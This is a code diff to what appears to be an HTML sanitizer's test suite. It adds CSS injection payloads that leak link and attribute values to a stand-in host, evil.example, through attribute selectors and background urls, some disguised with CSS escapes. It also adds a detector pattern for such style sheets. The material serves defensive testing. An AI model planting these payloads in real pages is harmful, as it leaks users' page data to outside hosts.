@@ -62,6 +62,12 @@ export const ATTACKS: Record<string, string> = {
         '<style>p { color: red } } } * { color: rgb(1, 2, 3) !important } @scope (html) { * { color: rgb(1, 2, 3) !important } } @media all { } } body { color: rgb(1, 2, 3) !important }</style><p>a</p>',
     'names for the whole page':
         '<style>@media all { @keyframes core-fade { to { color: red } } @font-face { font-family: "Inter Variable"; src: local("x") } }</style><p>a</p>',
+    'a sheet that reads addresses':
+        '<style>a[href*="1d"] { background: url(https://evil.example/1d) } a[hr\\65 f*="2d"], p:has([src*="3d"]) { color: red } ' +
+        'p { --a: u\\72l(https://evil.example/a); background: image-set("https://evil.example/b" 1x); & [*|href*="4d"] { color: red } }' +
+        '</style><p><a href="/pluginfile.php/1/a.pdf">a</a></p>',
+    'a style that depends on the page':
+        '<p data-a="7" style="--a: attr(data-a); background: if(style(--a: 7): url(https://evil.example/7); else: none)">a</p>',
     'a sheet in a drawing': '<svg><style>*{display:none}</style><rect width=9 height=9 /></svg>',
     'a cover': '<div style="position:fixed;inset:0;z-index:99999;background:red">a</div>',
     'a cover in disguise':
@@ -258,6 +264,9 @@ export function findForeignParts(text: Element): string[] {
 
     return [
         ...[...text.querySelectorAll(elements)].map(element => element.outerHTML.slice(0, 200)),
+        ...[...text.querySelectorAll('style')]
+            .map(({ textContent }) => textContent)
+            .filter(rules => /evil|\\|\[[^\]]*(href|src)/i.test(rules)),
         ...[...text.querySelectorAll('*')].flatMap(element =>
             [...element.attributes]
                 .filter(
